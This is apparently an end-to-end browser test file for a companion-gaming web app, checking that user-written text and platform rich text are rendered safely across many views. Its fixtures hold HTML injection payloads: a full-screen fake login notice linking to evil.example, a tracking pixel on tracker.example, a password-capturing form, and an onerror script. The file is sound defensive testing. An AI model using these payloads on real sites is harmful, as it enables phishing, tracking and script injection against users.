// Text that users write reaches every view as the letters they typed: a fake "session expired" notice with
// an outside link and a tracking picture, planted in nicknames, introductions, signatures, moods, comments,
// chat texts, order remarks, matching wishes and applications, never covers the window, links out or phones
// home. The platform's own rich text (a policy page,
// a service reply) keeps its formatting and loses the same tricks.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { addSkillRow } from '../server/testing/catalogue-fixtures'
import { createUser } from '../server/domain/account/users'
import { api, apiLogin, dbRow, freshBoss, freshCompanion, freshMobile, kv, launch, newPage, openDb, openLoggedIn, shot } from './helpers'

let browser: Browser
beforeAll(async () => {
  browser = await launch()
})
afterAll(async () => {
  await browser?.close()
})

const NOTICE = '会话已过期，请重新登录'
const LINK = '<a href="https://evil.example/login">登录</a>'
const OVERLAY = `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">${NOTICE} ${LINK}<img src="https://tracker.example/p.gif"></div>`
// What the introduction and the mood cards keep of it: tags go, the words stay.
const STRIPPED = `${NOTICE} 登录`
const OUTSIDE = /(^|\.)(evil|tracker)\.example$/

interface Watched {
  context: BrowserContext
  page: Page
  /** Requests that tried to reach the outside hosts. */
  outside: string[]
}

async function watchedPage(): Promise<Watched> {
  const { context, page } = await newPage(browser)
  const outside: string[] = []
  await context.route(
    (url) => OUTSIDE.test(url.hostname),
    (route) => {
      outside.push(route.request().url())
      return route.abort()
    },
  )
  return { context, page, outside }
}

/** Nothing placed over the window but the control kit's own layers, no link or form out, no inline style of the payload. */
async function expectSafe(w: Watched, where: string) {
  const found = await w.page.evaluate(() => {
    const vw = window.innerWidth
    const vh = window.innerHeight
    const covering = Array.from(document.querySelectorAll<HTMLElement>('body *'))
      .filter((el) => {
        const cs = getComputedStyle(el)
        if (cs.position !== 'fixed' || cs.display === 'none' || cs.visibility === 'hidden') return false
        const r = el.getBoundingClientRect()
        return r.width >= vw * 0.9 && r.height >= vh * 0.9
      })
      // Dialog and box layers, and the gift effect's pass-through layer, are the app's own.
      .filter((el) => !el.matches('.el-overlay, .el-overlay-message-box, .el-overlay-dialog, [data-test="gift-effect"]'))
      .map((el) => el.outerHTML.slice(0, 120))
    return {
      covering,
      styled: document.querySelectorAll('[style*="2147483647"]').length,
      links: Array.from(document.querySelectorAll('a[href]'))
        .map((a) => (a as HTMLAnchorElement).href)
        .filter((h) => /evil\.example/.test(h)),
      forms: document.querySelectorAll('form[action*="example"], input[name="pw"]').length,
    }
  })
  expect({ where, ...found, outside: w.outside }).toEqual({ where, covering: [], styled: 0, links: [], forms: 0, outside: [] })
}

const textOf = (page: Page, selector: string) =>
  page
    .locator(selector)
    .first()
    .evaluate((el) => el.textContent ?? '')

// A remark fits in 100 characters, so it carries a shorter payload: a full-window box and a tracking picture.
const REMARK = `<b style="position:fixed;inset:0">${NOTICE}</b>\n<img src="https://tracker.example/r.gif">`
const BOSS_NAME = `<i>老板</i>${OVERLAY}`
const WISH = `${OVERLAY}\n第二行`
const APPLICANT = '<b>王</b>小明'

type Who = 'boss' | 'companion' | 'channel'
interface View {
  who: Who
  path: string
  selector: string
  text: string
}

/** Visits each view as its user: the element reads as the planted text, holds no element made of it, and the page stays safe. */
async function expectViews(pages: Record<string, Watched>, views: View[]) {
  for (const v of views) {
    const w = pages[v.who]
    await w.page.goto(kv().origin + v.path)
    await expect.poll(() => w.page.locator(v.selector).count(), { message: `${v.path} ${v.selector}` }).toBeGreaterThan(0)
    await expect.poll(() => textOf(w.page, v.selector), { message: `${v.path} ${v.selector}` }).toBe(v.text)
    expect(
      await w.page
        .locator(v.selector)
        .first()
        .evaluate((el) => el.querySelectorAll('*').length),
      `${v.path} ${v.selector}`,
    ).toBe(0)
    await expectSafe(w, v.path)
  }
}

/** A companion and a boss whose own words carry the payload, with a mood, a comment and a chat text. */
async function arrange() {
  const db = openDb()
  const now = Math.floor(Date.now() / 1000)
  const companionMobile = freshMobile()
  let companionId: number
  let skillId: number
  let sn: string
  let moodId: number
  const boss = await freshBoss(100)
  try {
    const u = createUser(db, { mobile: companionMobile, nickname: OVERLAY, avatar: '/uploads/seed/play2.svg', sex: 2, dec: `${OVERLAY}\n第二行` }, now)
    companionId = u.id
    sn = u.sn
    db.prepare('UPDATE users SET is_play = 1 WHERE id = ?').run(u.id)
    const gameId = Number(db.prepare('INSERT INTO games (name, sort, status) VALUES (?, 96, 1)').run(`文本专区${u.id}`).lastInsertRowid)
    skillId = addSkillRow(db, u.id, gameId, 1000)
    db.prepare('INSERT OR REPLACE INTO companion_states (user_id, accept_status, accept_frozen, updated_at) VALUES (?, 1, 0, ?)').run(u.id, now)
    moodId = Number(
      db
        .prepare("INSERT INTO moods (user_id, content, images, is_sh, created_at, updated_at) VALUES (?, ?, '[]', 1, ?, ?)")
        .run(u.id, `${OVERLAY}\n第二行`, now, now).lastInsertRowid,
    )
    db.prepare('UPDATE users SET nickname = ? WHERE id = ?').run(`<b>${NOTICE}</b>`, boss.userId)
  } finally {
    db.close()
  }
  expect((await api(boss.token, '/api/user/addGoodsComment', { goods_id: moodId, content: OVERLAY, pid: 0, to_name: '', to_user_id: 0 })).code).toBe(1)
  const { token: companionToken } = await apiLogin(companionMobile)
  const sent = await api(companionToken, '/api/chat/save_message', { fromid: companionId, toid: boss.userId, data: OVERLAY, sec: 0, type: 'text' })
  expect(sent.code).toBe(1)
  return { boss, companionId, skillId, sn, moodId }
}

describe('user-written text is shown as text', () => {
  it('on the card, the detail, its moods and the mood dialog, the chat and the message list', async () => {
    const a = await arrange()
    const w = await watchedPage()
    const { page } = w

    // Home card, found by the companion's number.
    await openLoggedIn(page, a.boss.mobile, `/?q=${a.sn}`)
    const card = page.locator(`[data-test="player-card"][data-skill-id="${a.skillId}"]`)
    await expect.poll(() => card.isVisible()).toBe(true)
    expect(await card.locator('[data-test="card-nickname"]').evaluate((el) => el.textContent)).toBe(OVERLAY)
    await expectSafe(w, 'home card')

    // Detail: nickname as written; the introduction and mood cards cleaned of tags, as text.
    await page.goto(kv().origin + `/player/${a.skillId}`)
    await expect.poll(() => textOf(page, '[data-test="detail-nickname"]')).toBe(OVERLAY)
    expect(await textOf(page, '[data-test="detail-intro"]')).toBe(`${STRIPPED} 第二行`)
    expect(await textOf(page, '[data-test="mood-card"] .mood-card__text')).toBe(`${STRIPPED} 第二行`)
    await expect.poll(() => page.getByText(OVERLAY).first().isVisible()).toBe(true)
    await shot(page, 'user-text-detail')
    await expectSafe(w, 'detail')

    // The mood dialog: the mood and the comment read exactly as written, line break kept.
    await page.locator('[data-test="mood-card"]').first().click()
    const dialog = page.locator('[data-test="mood-dialog"]')
    await expect.poll(() => textOf(page, '[data-test="mood-content"]')).toBe(`${OVERLAY}\n第二行`)
    expect(await page.locator('[data-test="mood-content"]').evaluate((el) => el.children.length)).toBe(0)
    await expect.poll(() => textOf(page, '[data-test="mood-comment-content"]')).toBe(OVERLAY)
    expect(
      await dialog
        .locator('.comment__name')
        .first()
        .evaluate((el) => el.textContent),
    ).toBe(`<b>${NOTICE}</b>`)
    expect(await dialog.locator('.mood-head__name').evaluate((el) => el.textContent)).toBe(OVERLAY)
    // The line break stands: the second line starts below the end of the first.
    const breaks = await page.locator('[data-test="mood-content"]').evaluate((el) => {
      const t = el.firstChild as Text
      const at = t.data.indexOf('\n')
      const top = (i: number) => {
        const r = document.createRange()
        r.setStart(t, i)
        r.setEnd(t, i + 1)
        return r.getBoundingClientRect().top
      }
      return top(at + 1) > top(at - 1)
    })
    expect(breaks).toBe(true)
    await page.waitForTimeout(300)
    await shot(page, 'user-text-mood-dialog')
    await expectSafe(w, 'mood dialog')
    await page.keyboard.press('Escape')

    // Chat: the peer's name and the text as written.
    await page.goto(kv().origin + `/chat/${a.companionId}`)
    await expect.poll(() => textOf(page, '[data-test="chat-name"]')).toBe(OVERLAY)
    await expect.poll(() => page.locator('[data-test="chat-message"] .bubble__text').count()).toBeGreaterThan(0)
    expect(await textOf(page, '[data-test="chat-message"] .bubble__text')).toBe(OVERLAY)
    await shot(page, 'user-text-chat')
    await expectSafe(w, 'chat')

    // Message list: the name and the preview.
    await page.goto(kv().origin + '/preferred')
    const conv = page.locator(`[data-test="preferred-row"][data-toid="${a.companionId}"]`)
    await expect.poll(() => conv.isVisible()).toBe(true)
    expect(await conv.locator('.conv__name').evaluate((el) => el.textContent)).toBe(OVERLAY)
    expect(await conv.locator('.conv__preview').evaluate((el) => el.textContent)).toContain(NOTICE)
    await expectSafe(w, 'message list')

    // The companion's side of the chat shows the boss's nickname as text too.
    const c = await watchedPage()
    const db = openDb()
    const companionMobile = (db.prepare('SELECT mobile FROM users WHERE id = ?').get(a.companionId) as { mobile: string }).mobile
    db.close()
    await openLoggedIn(c.page, companionMobile, `/chat/${a.boss.userId}`)
    await expect.poll(() => textOf(c.page, '[data-test="chat-name"]')).toBe(`<b>${NOTICE}</b>`)
    await expectSafe(c, 'companion chat')

    await c.context.close()
    await w.context.close()
  })

  it('on the plaza card and its dialog, the inbox, my moods, relations and the blacklist', async () => {
    const a = await arrange()
    const db = openDb()
    const companionMobile = (db.prepare('SELECT mobile FROM users WHERE id = ?').get(a.companionId) as { mobile: string }).mobile
    const now = Math.floor(Date.now() / 1000)
    db.prepare('INSERT OR IGNORE INTO blocks (user_id, blocked_user_id, created_at) VALUES (?, ?, ?)').run(a.boss.userId, a.companionId, now)
    db.close()
    expect((await api(a.boss.token, '/api/User/follow', { to_user_id: a.companionId })).code).toBe(1)
    expect((await api((await apiLogin(companionMobile)).token, '/api/User/follow', { to_user_id: a.boss.userId })).code).toBe(1)

    // Each view: where it is, what shows the payload, the text it must read as.
    const views: View[] = [
      {
        who: 'companion',
        path: '/mood',
        selector: `[data-test="plaza-card"][data-mood-id="${a.moodId}"] [data-test="plaza-text"]`,
        text: `${OVERLAY}\n第二行`,
      },
      { who: 'companion', path: '/mood', selector: `[data-test="plaza-card"][data-mood-id="${a.moodId}"] [data-test="plaza-name"]`, text: OVERLAY },
      { who: 'companion', path: '/mine/interactions', selector: '[data-test="inbox-content"]', text: OVERLAY },
      { who: 'companion', path: '/mine/interactions', selector: '[data-test="inbox-mood"]', text: `${OVERLAY}\n第二行`.slice(0, 40) + '…' },
      {
        who: 'companion',
        path: '/mine/moods',
        selector: `[data-test="my-mood"][data-mood-id="${a.moodId}"] [data-test="my-mood-text"]`,
        text: `${OVERLAY}\n第二行`,
      },
      { who: 'companion', path: '/mine/relation', selector: '[data-test="relation-name"]', text: `<b>${NOTICE}</b>` },
      { who: 'boss', path: '/mine/relation?type=follow', selector: '[data-test="relation-name"]', text: OVERLAY },
      { who: 'boss', path: '/mine/blacklist', selector: '[data-test="blacklist-name"]', text: OVERLAY },
    ]
    const pages = { boss: await watchedPage(), companion: await watchedPage() }
    await openLoggedIn(pages.boss.page, a.boss.mobile, '/')
    await openLoggedIn(pages.companion.page, companionMobile, '/')
    await expectViews(pages, views)

    // The plaza's dialog: the mood and the comment as written.
    const { page } = pages.companion
    await page.goto(kv().origin + '/mood')
    await page.locator(`[data-test="plaza-card"][data-mood-id="${a.moodId}"] [data-test="plaza-text"]`).click()
    await expect.poll(() => textOf(page, '[data-test="mood-dialog"] [data-test="mood-content"]')).toBe(`${OVERLAY}\n第二行`)
    await expect.poll(() => textOf(page, '[data-test="mood-dialog"] [data-test="mood-comment-content"]')).toBe(OVERLAY)
    await shot(page, 'user-text-plaza-dialog')
    await expectSafe(pages.companion, 'plaza dialog')

    await pages.boss.context.close()
    await pages.companion.context.close()
  })

  it('platform rich text keeps its formatting and loses position, forms, outside pictures and script', async () => {
    const rich =
      `<h3>隐私条款</h3><p>正文<b>加粗</b></p>${OVERLAY}<form action="https://evil.example/f"><input name="pw"><button>提交</button></form>` +
      `<style>body{display:none}</style><p class="el-overlay">类名</p><img src="/uploads/seed/boss1.svg" alt="站内图"><img src="x" onerror="window.__pwned=1">`
    const db = openDb()
    const before = db.prepare("SELECT value FROM app_settings WHERE key = 'service_auto_reply'").get() as { value: string } | undefined
    const policyBefore = db.prepare('SELECT detail FROM pages WHERE title = ?').get('隐私政策') as { detail: string } | undefined
    db.prepare('UPDATE pages SET detail = ? WHERE title = ?').run(rich, '隐私政策')
    db.prepare("INSERT OR REPLACE INTO app_settings (key, value) VALUES ('service_auto_reply', ?)").run(rich)
    db.close()
    try {
      const boss = await freshBoss(0)
      const w = await watchedPage()
      const { page } = w
      await openLoggedIn(page, boss.mobile, '/')

      // The policy dialog.
      await page.locator('[data-test="footer-link"]', { hasText: '隐私政策' }).click()
      const content = page.locator('[data-test="policy-content"]')
      await expect.poll(() => content.innerText()).toContain('加粗')
      await checkRich(w, content.locator('.rich-text'), 'policy dialog')
      await shot(page, 'user-text-policy')
      await page.keyboard.press('Escape')

      // A service reply: the fallback answer to a question no topic knows.
      await page.goto(kv().origin + '/service')
      await expect.poll(() => page.locator('[data-test="service-input"]').isVisible()).toBe(true)
      await page.locator('[data-test="service-input"]').fill('随便问问一个没有专题的问题')
      await page.locator('[data-test="service-send"]').click()
      const reply = page.locator('[data-test="service-message"][data-self="0"]', { hasText: '加粗' })
      await expect.poll(() => reply.count(), { timeout: 9000 }).toBe(1)
      await checkRich(w, reply.locator('[data-test="service-bubble"]'), 'service reply')
      await shot(page, 'user-text-service')
      await w.context.close()
    } finally {
      const restore = openDb()
      if (before) restore.prepare("UPDATE app_settings SET value = ? WHERE key = 'service_auto_reply'").run(before.value)
      else restore.prepare("DELETE FROM app_settings WHERE key = 'service_auto_reply'").run()
      if (policyBefore) restore.prepare('UPDATE pages SET detail = ? WHERE title = ?').run(policyBefore.detail, '隐私政策')
      restore.close()
    }
  })
})

/**
 * A companion named with the payload, and a boss named with it too, who was invited by a channel, paid an order
 * with a payload remark, sent the companion a gift and published three requests with a payload wish: one the
 * companion grabbed and was chosen for, one still open in the pool, one grabbed and waiting for the boss's choice.
 * The boss's turned-down companion application carries it in the name and the introduction. Four spenders named
 * with the payload top the spending board.
 */
async function arrangeTrade() {
  const companion = freshCompanion({ nickname: OVERLAY, priceCents: 1000 })
  const boss = await freshBoss(1000)
  const channel = await freshBoss(0, '渠道')
  const city = `测城${companion.userId}市`
  const db = openDb()
  const now = Math.floor(Date.now() / 1000)
  try {
    db.transaction(() => {
      db.prepare('UPDATE users SET nickname = ?, dec = ? WHERE id = ?').run(BOSS_NAME, WISH, boss.userId)
      db.prepare('UPDATE users SET city = ?, dec = ? WHERE id = ?').run(city, WISH, companion.userId)
      db.prepare('INSERT INTO companion_profiles (user_id, cert_club, updated_at) VALUES (?, 1, ?) ON CONFLICT(user_id) DO UPDATE SET cert_club = 1').run(
        companion.userId,
        now,
      )
      db.prepare("INSERT INTO channels (user_id, invite_code, name, rate_bp, created_at, updated_at) VALUES (?, ?, '', 1000, ?, ?)").run(
        channel.userId,
        `UT${channel.userId}`,
        now,
        now,
      )
      db.prepare('UPDATE users SET is_channel = 1 WHERE id = ?').run(channel.userId)
      db.prepare("INSERT INTO channel_bindings (user_id, channel_id, bind_source, bound_at) VALUES (?, ?, 'qr', ?)").run(boss.userId, channel.userId, now)
      // The boss's own companion application, turned down, comes back into the form.
      db.prepare("INSERT INTO real_name_auths (user_id, name, card_id, phone, verified_at) VALUES (?, ?, '110101199001011234', '', ?)").run(
        boss.userId,
        APPLICANT,
        now,
      )
      db.prepare(
        "INSERT INTO play_applies (user_id, status, cause, username, card_id, play_type_ids, introduce, created_at, updated_at) VALUES (?, 3, '资料不清晰', ?, '110101199001011234', '1', ?, ?, ?)",
      ).run(boss.userId, APPLICANT, WISH, now, now)
      // Spending far above anything the other tests pay puts these four on the podium and the first row.
      for (let i = 0; i < 4; i++) {
        const id = createUser(db, { mobile: freshMobile(), nickname: OVERLAY, avatar: '/uploads/seed/boss1.svg', sex: 1 }, now).id
        db.prepare(
          "INSERT INTO gift_records (from_id, to_id, gift_title, num, unit_cents, total_cents, income_cents, created_at) VALUES (?, ?, '玫瑰', 1, ?, ?, 0, ?)",
        ).run(id, companion.userId, 9e12 - i, 9e12 - i, now)
      }
    }).immediate()
  } finally {
    db.close()
  }
  const { token: companionToken } = await apiLogin(companion.mobile)

  const paid = await api(boss.token, '/api/play_index/pay', { play_goods_id: companion.skillId, play_type_id: '', num: 1, remark: REMARK })
  expect(paid.code, paid.msg).toBe(1)
  const orderId = Number(paid.data.play_order_id ?? paid.data.id)

  const gift = dbRow<{ id: number; title: string }>('SELECT id, title FROM gifts WHERE status = 1 ORDER BY money_cents, id LIMIT 1')
  const sent = await api(boss.token, '/api/gift/giftfouserchat', {
    ssnum: 1,
    user_id: String(companion.userId),
    num: 1,
    gift_id: gift.id,
    gift_title: '',
    gift_money: 0,
    gift_image: '',
    gift_bag: 0,
  })
  expect(sent.code, sent.msg).toBe(1)
  expect((await api(boss.token, '/api/User/follow', { to_user_id: companion.userId })).code).toBe(1)

  const publish = async () => {
    const r = await api(boss.token, '/api/play_matching/store', { game_id: companion.gameId, sex: 2, dispatch_expire_minutes: 30, other: WISH, tags: '' })
    expect(r.code, r.msg).toBe(1)
    return Number(r.data.play_matching_id)
  }
  const grab = async (matchingId: number) => {
    const r = await api(companionToken, '/api/play_matching/play_preempt', { play_matching_id: matchingId })
    expect(r.code, r.msg).toBe(1)
    return Number(r.data.play_matching_reply_id)
  }
  const chosen = await publish()
  const chosenReply = await grab(chosen)
  const picked = await api(boss.token, '/api/play_matching/user_select_reply', { play_matching_id: chosen, play_matching_reply_id: chosenReply })
  expect(picked.code, picked.msg).toBe(1)
  const open = await publish()
  const waiting = await publish()
  await grab(waiting)
  return { companion, boss, channel, city, orderId, chosen, open, waiting, gift: `${gift.title}×1` }
}

describe('user-written text on orders, requests, boards and the account screens', () => {
  it('reads as written on both sides of an order and a request, the boards, the account screens, the application and the channel center', async () => {
    const a = await arrangeTrade()
    const pages: Record<Who, Watched> = { boss: await watchedPage(), companion: await watchedPage(), channel: await watchedPage() }
    await openLoggedIn(pages.boss.page, a.boss.mobile, '/')
    await openLoggedIn(pages.companion.page, a.companion.mobile, '/')
    await openLoggedIn(pages.channel.page, a.channel.mobile, '/')

    const views: View[] = [
      // The boss's home rail holds the conversation the gift started.
      { who: 'boss', path: '/', selector: '[data-test="aside-conversation"]:not(.is-top) .conv__name', text: OVERLAY },
      // The boss's orders and requests.
      { who: 'boss', path: '/orders', selector: '[data-test="order-card"] .order-card__name', text: OVERLAY },
      { who: 'boss', path: `/order/${a.orderId}`, selector: '.od-peer__name', text: OVERLAY },
      { who: 'boss', path: `/order/${a.orderId}`, selector: '.od-row--remark .od-row__value', text: REMARK },
      {
        who: 'boss',
        path: '/my-matching',
        selector: `[data-test="matching-card"][data-id="${a.chosen}"] [data-test="matching-picked"]`,
        text: `已选择：${OVERLAY}`,
      },
      { who: 'boss', path: `/matching/${a.chosen}`, selector: '[data-test="matching-picked"]', text: `已选择：${OVERLAY}` },
      { who: 'boss', path: `/matching/${a.waiting}`, selector: '[data-test="reply-name"]', text: OVERLAY },
      // The grab's card in the boss's chat, and the order's card in the companion's.
      {
        who: 'boss',
        path: `/chat/${a.companion.userId}`,
        selector: '[data-test="chat-card"][data-card="grab_card"] .chat-card__subtitle',
        text: `${OVERLAY} 抢了你的约玩，快去选择吧`,
      },
      {
        who: 'boss',
        path: `/chat/${a.companion.userId}`,
        selector: '[data-test="chat-card"][data-card="grab_card"] .chat-card__player',
        text: `大神: ${OVERLAY}`,
      },
      {
        who: 'companion',
        path: `/chat/${a.boss.userId}`,
        selector: '[data-test="chat-card"][data-card="order_card"] .chat-card__player',
        text: `大神: ${OVERLAY}`,
      },
      // The companion's orders, the pool and the grabs.
      { who: 'companion', path: '/playcenter', selector: '.pc-profile__name', text: OVERLAY },
      { who: 'companion', path: '/playcenter/orders', selector: `[data-test="player-order"][data-id="${a.orderId}"] .po-card__boss`, text: BOSS_NAME },
      { who: 'companion', path: `/playcenter/orders/${a.orderId}`, selector: '[data-test="party-name"]', text: BOSS_NAME },
      {
        who: 'companion',
        path: '/playcenter/grab-pool',
        selector: `[data-test="grab-card"][data-id="${a.open}"] [data-test="grab-other"]`,
        text: `其他要求：${WISH}`,
      },
      {
        who: 'companion',
        path: '/playcenter/my-grab',
        selector: `[data-test="grab-card"][data-id="${a.chosen}"] [data-test="grab-picked"]`,
        text: `已选中：${OVERLAY}`,
      },
      {
        who: 'companion',
        path: '/playcenter/my-grab',
        selector: `[data-test="grab-card"][data-id="${a.chosen}"] [data-test="grab-other"]`,
        text: `其他要求：${WISH}`,
      },
      { who: 'companion', path: '/mine/gift-income', selector: '[data-test="income-table"] .gi-from > span:not(.el-avatar)', text: BOSS_NAME },
      // The books name the other side of the gift.
      { who: 'companion', path: '/playcenter/earnings', selector: '.pe-row__desc', text: `收到 ${BOSS_NAME} 的礼物 ${a.gift}` },
      { who: 'boss', path: '/wallet/log?type=crystal', selector: '[data-test="log-title"]', text: `赠送礼物 ${a.gift} 给 ${OVERLAY}` },
      // Market boards.
      {
        who: 'boss',
        path: `/samecity?city=${encodeURIComponent(a.city)}`,
        selector: `[data-test="player-card"][data-skill-id="${a.companion.skillId}"] [data-test="card-nickname"]`,
        text: OVERLAY,
      },
      { who: 'boss', path: '/ranking', selector: '[data-test="rank-podium"] [data-place="1"] [data-test="rank-name"]', text: OVERLAY },
      { who: 'boss', path: '/ranking', selector: '[data-test="rank-row"] [data-test="rank-name"]', text: OVERLAY },
      // The account screens show the user's own name.
      { who: 'boss', path: '/mine', selector: '[data-test="mine-name"]', text: BOSS_NAME },
      { who: 'boss', path: '/mine/settings', selector: '[data-test="settings-nickname"]', text: BOSS_NAME },
      { who: 'boss', path: '/vip', selector: '.vip-hero__nickname', text: BOSS_NAME },
      { who: 'boss', path: '/mine/relation?type=follow', selector: '.relation__sign', text: WISH },
      // The channel's invitee and the invitee's order.
      { who: 'channel', path: '/mine/channel', selector: '[data-test="mc-user-name"]', text: BOSS_NAME },
    ]
    await expectViews(pages, views)
    await shot(pages.boss.page, 'user-text-relation-sign')

    const { page } = pages.boss
    // The profile editor holds the name and the signature as the fields' values.
    await page.goto(kv().origin + '/mine/profile-edit')
    await expect.poll(() => page.locator('[data-test="profile-nickname"]').inputValue()).toBe(BOSS_NAME)
    expect(await page.locator('[data-test="profile-dec"]').inputValue()).toBe(WISH)
    await shot(page, 'user-text-profile-edit')
    await expectSafe(pages.boss, 'profile edit')

    // The application form holds the name and the introduction as written.
    await page.goto(kv().origin + '/playcenter/apply')
    await expect.poll(() => page.locator('[data-test="pa-intro"]').inputValue()).toBe(WISH)
    expect(await textOf(page, '[data-test="pa-real-name"]')).toBe(APPLICANT)
    expect(await page.locator('[data-test="pa-real-name"]').evaluate((el) => el.children.length)).toBe(0)
    await expectSafe(pages.boss, 'application')

    // Choosing a companion names them in the confirmation as written.
    await page.goto(kv().origin + `/matching/${a.waiting}`)
    await page.locator('[data-test="reply-choose"]').click()
    const message = page.locator('.el-message-box__message')
    await expect.poll(() => textOf(page, '.el-message-box__message')).toBe(`确定选择「${OVERLAY}」为你服务吗？选择后将进入下单支付`)
    expect(await message.evaluate((el) => el.querySelectorAll('a, img, div[style]').length)).toBe(0)
    await page.waitForTimeout(300)
    await shot(page, 'user-text-choose')
    await expectSafe(pages.boss, 'choose confirmation')
    await page.keyboard.press('Escape')

    // The gift panel names its receiver as written.
    await page.goto(kv().origin + `/chat/${a.companion.userId}`)
    await page.locator('[data-test="chat-gift-button"]').click()
    await expect.poll(() => textOf(page, '[data-test="gift-subtitle"]')).toBe(`送给 ${OVERLAY}`)
    await expectSafe(pages.boss, 'gift panel')

    // The signed list: page on until the companion's card comes.
    await page.goto(kv().origin + '/qianyue')
    const signed = page.locator(`[data-test="player-card"][data-skill-id="${a.companion.skillId}"] [data-test="card-nickname"]`)
    for (let i = 0; i < 40 && (await signed.count()) === 0; i++) {
      await page.evaluate(() => {
        const box = document.querySelector('.layout__content')
        if (box) box.scrollTop = box.scrollHeight
      })
      await page.waitForTimeout(250)
    }
    expect(await textOf(page, `[data-test="player-card"][data-skill-id="${a.companion.skillId}"] [data-test="card-nickname"]`)).toBe(OVERLAY)
    await expectSafe(pages.boss, 'signed list')

    // The channel's order tab names the invitee who paid.
    const ch = pages.channel.page
    await ch.goto(kv().origin + '/mine/channel')
    await ch.locator('[data-test="mc-tab"][data-key="orders"]').click()
    await expect.poll(() => textOf(ch, '[data-test="mc-orders"] .mc-who > span:not(.el-avatar)')).toBe(BOSS_NAME)
    await shot(ch, 'user-text-channel-orders')
    await expectSafe(pages.channel, 'channel orders')

    for (const w of Object.values(pages)) await w.context.close()
  })
})

async function checkRich(w: Watched, box: ReturnType<Page['locator']>, where: string) {
  const seen = await box.evaluate((el) => ({
    bold: el.querySelector('b')?.textContent ?? null,
    heading: el.querySelector('h3')?.textContent ?? null,
    styled: el.querySelectorAll('[style], [class], style, form, input, button').length,
    pictures: Array.from(el.querySelectorAll('img')).map((i) => (i as HTMLImageElement).src),
    unnamedPictures: el.querySelectorAll('img:not([alt])').length,
    links: Array.from(el.querySelectorAll('a')).map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
    text: el.textContent ?? '',
  }))
  expect(seen.bold).toBe('加粗')
  expect(seen.heading).toBe('隐私条款')
  expect(seen.styled).toBe(0)
  // Only pictures of the API host are left, at their full address.
  expect(seen.pictures).toContain(`${kv().origin}/uploads/seed/boss1.svg`)
  expect(seen.pictures.filter((src) => !src.startsWith(`${kv().origin}/`))).toEqual([])
  expect(seen.unnamedPictures).toBe(0)
  // A link the platform wrote opens outside the app and cannot reach back into it.
  expect(seen.links).toEqual([['https://evil.example/login', '_blank', 'noopener noreferrer']])
  expect(seen.text).toContain(NOTICE)
  await w.page.waitForTimeout(300)
  expect(await w.page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  expect(await w.page.locator('body').isVisible()).toBe(true)
  // The page around it is untouched: nothing fixed over the window, no outside request.
  const found = await w.page.evaluate(() => document.querySelectorAll('[style*="2147483647"]').length)
  expect({ where, found, outside: w.outside }).toEqual({ where, found: 0, outside: [] })
}
